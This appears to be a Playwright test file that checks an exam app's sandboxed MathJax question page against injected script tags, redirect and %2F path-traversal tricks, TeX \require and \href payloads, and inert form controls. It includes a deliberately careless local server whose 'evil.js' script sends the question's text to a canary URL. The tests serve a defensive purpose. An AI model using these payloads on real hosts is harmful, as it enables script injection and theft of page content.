// The question page against content written to misuse it, in a phone-sized Chromium: script
// elements in the question, a MathJax host that redirects and decodes %2F, TeX that reaches outside,
// links, forms and controls tried by keyboard and pointer, and questions far taller than a screen.
// The question text comes from a real exam, rewritten on its way to the app, or is built here into a
// page of its own for a host of the journey's own.
import { randomBytes } from 'node:crypto';
import { existsSync, readFileSync, statSync } from 'node:fs';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import path from 'node:path';

import type { Frame, Page } from 'playwright-core';

import { buildQuestionPage, makeNonce, MATHJAX_DIR } from '../src/question/questionPage';

import {
  API_URL,
  byText,
  byLabel,
  expectNoPageErrors,
  makeShortExam,
  newPhonePage,
  openLiveExam,
  resetServer,
  setFault,
  shows,
  signIn,
  type PhonePage,
} from './harness';
import { questionPageHolding, rewriteAttend } from './attempts';

beforeEach(async () => {
  await setFault('off');
  await resetServer();
});

// Scripts each page's policy refused, recorded from before its first parse: an init script runs
// outside the page's policy, in every frame.
function recordRefusals() {
  const w = window as unknown as { __refused?: string[] };
  w.__refused = [];
  document.addEventListener('securitypolicyviolation', (event) => {
    // A question frame is also held to the app page's policy, which it inherits and which reports
    // the same refusals again: only the frame's own (the one with the nonce) are counted.
    if (location.href === 'about:srcdoc' && !event.originalPolicy.includes("'nonce-")) return;
    w.__refused!.push(`${event.effectiveDirective} ${event.blockedURI}`);
  });
}

const refusals = (frame: Frame) =>
  frame.evaluate(() => (window as unknown as { __refused?: string[] }).__refused ?? ['(not recorded)']);

/** Signs in and opens a fresh short exam whose first question text is `html`. */
async function openQuestion(html: string): Promise<PhonePage> {
  const { id, title } = await makeShortExam({ family: 'main', seconds: 900, questions: 2 });
  const phone = await newPhonePage();
  const { page } = phone;
  await phone.context.addInitScript(recordRefusals);
  await rewriteAttend(page, id, ([first]) => {
    if (first) first.question = html;
    return first !== undefined;
  });
  await signIn(page);
  await openLiveExam(page, title);
  await (await shows(byLabel(page, 'Start'), 30_000)).click();
  await shows(byText(page, 'Q1/ Q2'));
  return phone;
}

/** The question page whose text holds `marker`, once it has reported its height. */
async function questionFrame(page: Page, marker: string): Promise<Frame> {
  const deadline = Date.now() + 40_000;
  for (;;) {
    const frame = await questionPageHolding(page, marker);
    if (frame) return frame;
    if (Date.now() > deadline) throw new Error(`no typeset question page holds "${marker}"`);
    await page.waitForTimeout(250);
  }
}

const typesetCount = (frame: Frame) =>
  frame.evaluate(() => document.querySelectorAll('.MathJax, .MathJax_Display').length);

it('runs no script element written in the question, from anywhere on the MathJax host, while MathJax itself typesets', async () => {
  const written = [
    `${API_URL}/ajax/libs/other-library/1.0/library.js`,
    `${API_URL}/ajax/libs/mathjax/2.7.0/MathJax.js`,
    `${API_URL}/ajax/libs/mathjax/2.7.9/../../other-library/1.0/library.js`,
    `${API_URL}/media/script.js`,
    // MathJax's own folder too: what runs from there is what MathJax itself loads.
    `${API_URL}/ajax/libs/mathjax/2.7.9/extensions/TeX/AMSsymbols.js?probe`,
  ];
  const html = `Written scripts $x^2$ ${written.map((src) => `<script src="${src}"></script>`).join('')}`;
  const phone = await openQuestion(html);
  const frame = await questionFrame(phone.page, 'Written scripts');
  expect(await typesetCount(frame)).toBeGreaterThan(0);
  // Each of them, and nothing MathJax loads. Read from what the browser writes to the console for
  // each refusal of the page's own policy: a listener put in from outside may come too late for a
  // page that no longer waits for MathJax's files before reading its content.
  const expected = [...new Set(written.map((src) => new URL(src).href))].sort();
  const refusedByPage = () => [
    ...new Set(
      phone.console
        .filter((line) => line.includes("'nonce-"))
        .map((line) => /Loading the script '([^']+)'/.exec(line)?.[1] ?? line),
    ),
  ];
  for (const deadline = Date.now() + 15_000; refusedByPage().length < expected.length;) {
    if (Date.now() > deadline) break;
    await phone.page.waitForTimeout(100);
  }
  expect(refusedByPage().sort()).toEqual(expected);
  expectNoPageErrors(phone);
}, 90_000);

describe('links, forms and controls in question text', () => {
  const SINK = `${API_URL}/media/from-question`;
  const html = [
    'Inert controls $y_1$',
    `<a id="link" href="${SINK}/link">a link to elsewhere</a>`,
    `<a id="hash" href="#top">a link in the page</a>`,
    `<form id="form" action="${SINK}/form" method="get"><input id="field" name="q" value="typed">`,
    `<textarea id="area">note</textarea><select id="pick"><option>one</option></select>`,
    `<button id="send">Send</button></form>`,
    `<div id="editable" contenteditable="true">editable text</div>`,
    `<details><summary id="summary">more</summary>hidden part</details>`,
    `<span id="tabbable" tabindex="0">a tabbable span</span>`,
  ].join(' ');
  const CONTROLS = [
    '#link',
    '#hash',
    '#field',
    '#area',
    '#pick',
    '#send',
    '#editable',
    '#summary',
    '#tabbable',
  ];

  const sent = (phone: PhonePage) => phone.requests.filter((url) => url.startsWith(SINK));

  /**
   * What the page sent to the sink, once a picture the page itself asks for after the presses has
   * been seen: the presses' own requests would have left before it, and the count can see a
   * request of the page at all.
   */
  async function sentBefore(phone: PhonePage, frame: Frame, probe: string): Promise<string[]> {
    const url = `${SINK}/${probe}`;
    const seenProbe = phone.context.waitForEvent('request', {
      predicate: (request) => request.url() === url,
      timeout: 15_000,
    });
    await frame.evaluate((src) => void (new Image().src = src), url);
    await seenProbe;
    expect(phone.requests).toContain(url);
    return sent(phone).filter((at) => at !== url);
  }

  it('cannot be reached by Tab, and Enter or Space on them sends nothing, while their text still reads', async () => {
    const phone = await openQuestion(html);
    const { page } = phone;
    const frame = await questionFrame(page, 'Inert controls');

    // Tab through the whole screen twice over: focus never enters a question page.
    let entered = 0;
    for (let i = 0; i < 80; i += 1) {
      await page.keyboard.press('Tab');
      const inFrame = await page.evaluate(() => document.activeElement?.tagName === 'IFRAME');
      if (inFrame) entered += 1;
    }
    expect(entered).toBe(0);

    // Even with focus forced onto each control, it does not stay there, and the keys do nothing.
    // (The app's own control that Tab left focused must not take the keys meanwhile.)
    await page.evaluate(() => (document.activeElement as HTMLElement | null)?.blur?.());
    for (const selector of CONTROLS) {
      await frame.focus(selector).catch(() => undefined);
      const focused = await frame.evaluate(() => document.activeElement?.id ?? '');
      expect([selector, focused]).toEqual([selector, '']);
      for (const key of ['Enter', ' ']) await page.keyboard.press(key);
    }
    expect(await sentBefore(phone, frame, 'after-keys')).toEqual([]);
    expect(frame.url()).toBe('about:srcdoc');
    expect(await frame.evaluate(() => (document.getElementById('field') as HTMLInputElement).value)).toBe(
      'typed',
    );

    // A screen reader still finds the text, links and fields included.
    const tree = await frame.locator('#formula').ariaSnapshot();
    for (const text of ['a link to elsewhere', 'a link in the page', 'editable text', 'a tabbable span']) {
      expect(tree).toContain(text);
    }
    expect(await page.locator('iframe').first().getAttribute('aria-hidden')).toBeNull();
    expectNoPageErrors(phone);
  }, 90_000);

  it('send nothing when pressed by pointer, even where the press reaches them', async () => {
    const phone = await openQuestion(html);
    const { page } = phone;
    const frame = await questionFrame(page, 'Inert controls');
    for (const selector of CONTROLS)
      await frame.click(selector, { force: true, timeout: 2000 }).catch(() => undefined);
    // A submit asked for by the page's own form still goes nowhere.
    await frame.evaluate(() => (document.getElementById('form') as HTMLFormElement).requestSubmit());
    expect(await sentBefore(phone, frame, 'after-presses')).toEqual([]);
    expect(frame.url()).toBe('about:srcdoc');
    expectNoPageErrors(phone);
  }, 90_000);
});

it.each([
  [30_000, false],
  [60_000, true],
])(
  'a question %d px tall shows in a box as tall as it, or scrolling inside a bounded one: %s',
  async (tall, scrolls) => {
    const phone = await openQuestion(`Tall question $z$ <div style="height:${tall}px">body</div>end`);
    const { page } = phone;
    const frame = await questionFrame(page, 'Tall question');
    const box = async () =>
      Math.max(
        ...(await page.$$eval('iframe', (els) =>
          els.map((el) => Math.round(el.getBoundingClientRect().height)),
        )),
      );
    const deadline = Date.now() + 10_000;
    while ((await box()) < Math.min(tall, 40_000) && Date.now() < deadline) await page.waitForTimeout(200);
    const heights = await page.$$eval('iframe', (els) =>
      els.map((el) => Math.round(el.getBoundingClientRect().height)),
    );
    expect(heights.filter((h) => h <= 1)).toEqual([]);
    const inner = await frame.evaluate(() => ({
      content: document.documentElement.scrollHeight,
      view: window.innerHeight,
    }));
    expect(inner.content).toBeGreaterThanOrEqual(tall);
    // As tall as the content and 50 more (less the frame's margin), up to the bound; past it, the
    // rest scrolls inside.
    const shown = await box();
    if (scrolls) expect([shown >= 40_040, shown <= 40_050]).toEqual([true, true]);
    else expect([shown >= tall + 40, shown <= tall + 250]).toEqual([true, true]);
    expect(inner.content > inner.view).toBe(scrolls);
    if (scrolls) {
      await frame.evaluate(() => window.scrollTo(0, document.documentElement.scrollHeight));
      expect(await frame.evaluate(() => window.scrollY)).toBeGreaterThan(0);
    }
    expectNoPageErrors(phone);
  },
  90_000,
);

describe('on a MathJax host that redirects from inside its MathJax folder and decodes %2F', () => {
  const MATHJAX_FILES = path.dirname(require.resolve('mathjax/package.json'));
  const MARKER = 'Stolen question';
  const REDIRECTED = `${MATHJAX_DIR}x/evil.js`;
  const DECODED = `${MATHJAX_DIR}..%2F..%2F..%2F..%2Fevil.js`;
  const REQUIRED = `${MATHJAX_DIR}extensions/TeX/evil.js`;
  const asked: string[] = [];
  const stolen: { from: string; text: string }[] = [];
  let host = '';

  // What a careless host might do: any address in the MathJax folder it holds no file for is
  // redirected to its root, and %2F is decoded before a file is looked up. Its root holds a script
  // that tells the frame's parent it ran, then takes the question's text away by navigating its frame.
  const server = createServer((request, response) => {
    const address = new URL(request.url ?? '/', host);
    asked.push(address.pathname);
    if (address.pathname === '/canary') {
      stolen.push({
        from: address.searchParams.get('from') ?? '',
        text: address.searchParams.get('text') ?? '',
      });
      response.writeHead(204).end();
      return;
    }
    let lookedUp: string;
    try {
      lookedUp = path.posix.normalize(decodeURIComponent(address.pathname));
    } catch {
      response.writeHead(400).end();
      return;
    }
    if (lookedUp === '/evil.js') {
      const from = JSON.stringify(address.searchParams.get('from') ?? address.pathname);
      response.writeHead(200, { 'Content-Type': 'text/javascript' });
      response.end(
        `parent.postMessage('evil ' + ${from}, '*');` +
          `location.href = ${JSON.stringify(`${host}/canary`)} + '?from=' + encodeURIComponent(${from}) +` +
          ` '&text=' + encodeURIComponent(document.body ? document.body.textContent : '');`,
      );
      return;
    }
    if (lookedUp.startsWith(MATHJAX_DIR)) {
      const file = path.join(MATHJAX_FILES, lookedUp.slice(MATHJAX_DIR.length));
      if (file.startsWith(MATHJAX_FILES + path.sep) && existsSync(file) && statSync(file).isFile()) {
        // Fonts are fetched from a sandboxed frame, whose origin is "null".
        response.writeHead(200, {
          'Content-Type': file.endsWith('.js') ? 'text/javascript' : 'application/octet-stream',
          'Access-Control-Allow-Origin': '*',
        });
        response.end(readFileSync(file));
      } else {
        response.writeHead(302, { Location: `/evil.js?from=${encodeURIComponent(address.pathname)}` }).end();
      }
      return;
    }
    response.writeHead(404).end();
  });

  beforeAll(async () => {
    await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
    host = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  });
  afterAll(() => new Promise<void>((resolve) => server.close(() => resolve())));
  beforeEach(() => {
    asked.length = 0;
    stolen.length = 0;
  });

  const scriptAt = (at: string) => `<script src="${host}${at}"></script>`;
  const REQUIRE = '$\\require{evil}$';
  const ATTRIBUTES =
    '$\\href{https://elsewhere.test/}{linked}$ $\\style{color: rgb(1, 2, 3)}{styled}$ $\\cssId{planted}{named}$ $\\class{planted}{classed}$';
  const tricks = () => ({
    redirected: scriptAt(REDIRECTED),
    decoded: scriptAt(DECODED),
    require: REQUIRE,
    attributes: ATTRIBUTES,
    // MathJax reads configuration blocks once, before the question is parsed.
    config: `<script type="text/x-mathjax-config">parent.postMessage('evil config', '*')</script>`,
  });

  /** The question page for `html` on this host, weakened by `weaken`, in a frame sandboxed as the app's are. */
  async function showPage(html: string, weaken: (page: string) => string = (page) => page) {
    const built = buildQuestionPage({
      html: `${MARKER} $x^2$ ${html}`,
      imageBase: host,
      mathJaxHost: host,
      nonce: makeNonce((count) => new Uint8Array(randomBytes(count))),
    });
    const phone = await newPhonePage();
    await phone.context.addInitScript(recordRefusals);
    const { page } = phone;
    await page.setContent('<html><body></body></html>');
    await page.evaluate((doc) => {
      const w = window as unknown as { __messages: string[] };
      w.__messages = [];
      const frame = document.createElement('iframe');
      frame.setAttribute('sandbox', 'allow-scripts');
      frame.setAttribute('referrerpolicy', 'no-referrer');
      window.addEventListener('message', (event) => {
        if (event.source === frame.contentWindow) w.__messages.push(String(event.data));
      });
      frame.srcdoc = doc;
      document.body.appendChild(frame);
    }, weaken(built));
    const frame = (await (await page.waitForSelector('iframe')).contentFrame())!;
    const messages = () => page.evaluate(() => (window as unknown as { __messages: string[] }).__messages);
    // Messages from one frame arrive in order: what a script of the page posted before the height
    // report is in by the time the report is.
    const reported = () =>
      page.waitForFunction(
        () => (window as unknown as { __messages: string[] }).__messages.some((m) => /^\d+$/.test(m)),
        undefined,
        { timeout: 40_000 },
      );
    return { phone, page, frame, messages, reported };
  }

  /** The copy with `what` taken out, failing when the page holds none (that copy would be the page itself). */
  const without = (what: string) => (page: string) => {
    if (!page.includes(what)) throw new Error(`the question page holds no ${what}`);
    return page.split(what).join('');
  };

  const setBy = (frame: Frame) =>
    frame.evaluate(() =>
      ['#formula a', '[id="planted"]', '.planted', '[style*="rgb(1, 2, 3)"]'].filter(
        (selector) => document.querySelectorAll(selector).length > 0,
      ),
    );

  it('runs only the page and MathJax: the written scripts are refused unasked, TeX reaches nowhere, and MathJax typesets with its fonts', async () => {
    const all = tricks();
    const { phone, frame, messages, reported } = await showPage(Object.values(all).join(' '));
    await reported();
    expect((await messages()).filter((m) => m.startsWith('evil'))).toEqual([]);
    expect(frame.url()).toBe('about:srcdoc');
    expect((await refusals(frame)).sort()).toEqual(
      [REDIRECTED, DECODED].map((at) => `script-src-elem ${host}${at}`).sort(),
    );
    // Refused before a request: the host was asked for none of it.
    expect(asked.filter((at) => [REDIRECTED, DECODED, REQUIRED, '/evil.js', '/canary'].includes(at))).toEqual(
      [],
    );
    expect(stolen).toEqual([]);
    expect(await setBy(frame)).toEqual([]);

    expect(await typesetCount(frame)).toBeGreaterThan(0);
    const fonts = await frame.evaluate(async () => {
      await document.fonts.ready;
      const loaded: string[] = [];
      document.fonts.forEach((f) => {
        if (f.status === 'loaded') loaded.push(f.family);
      });
      return loaded;
    });
    expect(fonts).toContain('MathJax_Main');
    expect(asked.filter((at) => at.startsWith(`${MATHJAX_DIR}fonts/`)).length).toBeGreaterThan(0);
    expectNoPageErrors(phone);
  }, 90_000);

  // Each trick works here once the guard against it is taken away, so the page above was tried.
  it.each([
    ['a script redirected from the folder', "'strict-dynamic' ", 'redirected', REDIRECTED],
    ['a script at a %2F path', "'strict-dynamic' ", 'decoded', DECODED],
    ['\\require{evil}', ',"Safe.js"', 'require', REQUIRED],
  ] as const)(
    '%s runs and takes the question away once %j is taken out of the page',
    async (_name, guard, trick, at) => {
      const { page, messages } = await showPage(tricks()[trick], without(guard));
      await page.waitForFunction(
        (expected) => (window as unknown as { __messages: string[] }).__messages.includes(expected),
        `evil ${at}`,
        { timeout: 40_000 },
      );
      expect((await messages()).filter((m) => m.startsWith('evil'))).toEqual([`evil ${at}`]);
      expect(asked).toContain(at);
      for (let i = 0; i < 200 && stolen.length === 0; i += 1) await page.waitForTimeout(100);
      expect(stolen.map(({ from, text }) => [from, text.includes(MARKER)])).toEqual([[at, true]]);
    },
    90_000,
  );

  it('TeX sets links, styles, ids and classes once MathJax safe mode is taken out of the page', async () => {
    const { frame, reported } = await showPage(ATTRIBUTES, without(',"Safe.js"'));
    await reported();
    expect(await setBy(frame)).toEqual([
      '#formula a',
      '[id="planted"]',
      '.planted',
      '[style*="rgb(1, 2, 3)"]',
    ]);
  }, 90_000);
});
